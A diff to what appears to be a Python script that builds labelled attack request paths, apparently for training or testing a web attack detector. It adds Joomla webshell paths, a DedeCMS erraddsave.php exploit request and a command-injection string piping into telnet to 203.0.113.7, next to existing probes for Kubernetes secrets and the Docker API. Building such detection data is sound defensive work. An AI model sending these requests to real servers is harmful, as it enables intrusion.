@@ -1564,6 +1564,13 @@ for path in ["/tools/lookup?host=%27id%27", "/tools/lookup?host=%20%27sleep%2050
 for path in ["/api/v1/namespaces/kube-system/secrets", "/api/v1/pods", "/v1.41/containers/create",
              "/metrics/cadvisor", "/autodiscover/autodiscover.xml?@example.com/mapi/nspi/?&Email=autodiscover/x"]:
     add("scanner", path)
+# Scripts dropped where Joomla keeps uploaded images, a CMS's known
+# exploitable script and its overwritten arrays, a pipe into another tool.
+for path in ["/images/stories/3xp.php", "/images/stories/food/cr0t.php?conf"]:
+    add("webshell", path)
+for path in ["/plus/erraddsave.php?dopost=saveedit&arrs1[]=99&arrs2[]=102", "/cms/plus/erraddsave.php"]:
+    add("scanner", path)
+add("cmdi", "/tools/lookup?host=x%20%7C%20telnet%20203.0.113.7%2023")
 
 # dedupe, keep order
 seen = set()
